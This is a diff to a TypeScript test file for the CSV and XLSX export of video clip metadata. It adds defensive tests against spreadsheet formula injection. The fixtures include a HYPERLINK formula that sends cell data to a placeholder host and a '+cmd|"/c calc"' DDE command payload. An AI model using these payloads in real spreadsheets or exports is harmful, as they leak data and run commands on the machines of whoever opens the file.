@@ -7,6 +7,11 @@ import { batchSettings, testClip } from './clips.js';
 
 const HEADER_LINE = SHEET_COLUMNS.join(',');
 
+function readBack(bytes: Uint8Array) {
+  const workbook = XLSX.read(bytes, { type: 'array' });
+  return { names: workbook.SheetNames, sheet: workbook.Sheets[workbook.SheetNames[0]!]! };
+}
+
 describe('CSV', () => {
   test.each([
     [true, 'TRUE'],
@@ -30,10 +35,10 @@ describe('CSV', () => {
     expect(lines).toHaveLength(3);
     expect(lines[0]).toBe(HEADER_LINE);
     expect(lines[1]).toBe(
-      'Harbour_sunrise_4K30.mov,Fishing boats leave the harbour at sunrise.,"harbour, sunrise, boats",Transportation,' +
+      'Harbour_sunrise_4K30.MP4,Fishing boats leave the harbour at sunrise.,"harbour, sunrise, boats",Transportation,' +
         'Lisbon trams,FALSE,,,,,,Harbour at sunrise,Portugal,03 09 2024',
     );
-    expect(lines[2]!.startsWith('Tram_climb.mov,')).toBe(true);
+    expect(lines[2]!.startsWith('Tram_climb.MP4,')).toBe(true);
   });
 
   test('a description with a comma is quoted and a title with a double quote has it doubled', () => {
@@ -55,11 +60,6 @@ describe('CSV', () => {
 });
 
 describe('XLSX', () => {
-  function readBack(bytes: Uint8Array) {
-    const workbook = XLSX.read(bytes, { type: 'array' });
-    return { names: workbook.SheetNames, sheet: workbook.Sheets[workbook.SheetNames[0]!]! };
-  }
-
   const address = (row: number, column: number) => XLSX.utils.encode_cell({ r: row, c: column });
 
   test('one sheet named "Clips": the header row, then every value with its cell type', async () => {
@@ -87,18 +87,18 @@ describe('XLSX', () => {
       });
     });
     // Spot checks against values written by hand, so a wrong row builder cannot pass on its own.
-    expect(sheet.A2.v).toBe('Harbour_sunrise_4K30.mov');
+    expect(sheet.A2.v).toBe('Harbour_sunrise_4K30.MP4');
     expect(sheet.F2).toMatchObject({ t: 'b', v: false });
-    expect(sheet.A3.v).toBe('ED_Tram_climb.mov');
+    expect(sheet.A3.v).toBe('ED_Tram_climb.MP4');
     expect(sheet.F3).toMatchObject({ t: 'b', v: true });
     expect(sheet.H3.v).toBe('Lisbon');
     expect(sheet.K3.v).toBe('03 08 2024');
     expect(sheet.N3.v).toBe('03 09 2024');
   });
 
-  test('text that looks like a number, a date or a formula stays text', async () => {
-    const { sheet } = readBack(await buildXLSX([testClip({ title: '=SUM(A1:A2)', category: '00123', description: '2024-03-09' })], batchSettings()));
-    expect(sheet.L2).toMatchObject({ t: 's', v: '=SUM(A1:A2)' });
+  test('text that looks like a number or a date stays text', async () => {
+    const { sheet } = readBack(await buildXLSX([testClip({ title: 'SUM(A1:A2)', category: '00123', description: '2024-03-09' })], batchSettings()));
+    expect(sheet.L2).toMatchObject({ t: 's', v: 'SUM(A1:A2)' });
     expect(sheet.L2.f).toBeUndefined();
     expect(sheet.D2).toMatchObject({ t: 's', v: '00123' });
     expect(sheet.B2).toMatchObject({ t: 's', v: '2024-03-09' });
@@ -107,5 +107,42 @@ describe('XLSX', () => {
   test('an empty batch is the header row alone', async () => {
     const { sheet } = readBack(await buildXLSX([], batchSettings()));
     expect(sheet['!ref']).toBe('A1:N1');
+  });
+});
+
+describe('cells that a spreadsheet would run as formulas', () => {
+  const HYPERLINK = '=HYPERLINK("http://example.test/?"&A2,"Details")';
+  const hostile = testClip({
+    title: HYPERLINK,
+    description: '+cmd|"/c calc"!A1 and more',
+    keywords: ['-2+3', '@SUM(1)', 'harbour'],
+    category: '\t=1+1',
+    editorial: true,
+    editorialCaption: '\r=2+2 caption',
+    editorialCity: '=Lisbon',
+    footageName: '=harbour',
+  });
+  const settings = batchSettings({ batchName: '@batch', shootingCountry: '-Portugal' });
+
+  test('no text cell starts with =, +, -, @, a tab or a carriage return, in the rows of both formats', async () => {
+    const [row] = buildExportRows([hostile], settings);
+    for (const column of SHEET_COLUMNS) {
+      const value = row![column];
+      if (typeof value === 'string') expect(value, column).not.toMatch(/^[=+\-@\t\r]/);
+    }
+    expect(row!.Title).toBe('HYPERLINK("http://example.test/?"&A2,"Details")');
+    expect(row!.Keywords).toBe('2+3, @SUM(1), harbour');
+    expect(row!.Category).toBe('1+1');
+    expect(row!['Batch name']).toBe('batch');
+    expect(row!['File Name']).toBe('ED_Harbour.MP4');
+
+    const line = buildCSV([hostile], settings).split('\r\n')[1]!;
+    // Every field of the line, quoted or not, starts with none of them.
+    const fields = line.match(/("([^"]|"")*"|[^,]*)(,|$)/g)!.map((field) => field.replace(/,$/, '').replace(/^"/, ''));
+    for (const field of fields) expect(field).not.toMatch(/^[=+\-@\t\r]/);
+    expect(line).toContain(',"HYPERLINK(""http://example.test/?""&A2,""Details"")",');
+
+    const { sheet } = readBack(await buildXLSX([hostile], settings));
+    expect(sheet.L2).toMatchObject({ t: 's', v: 'HYPERLINK("http://example.test/?"&A2,"Details")' });
   });
 });
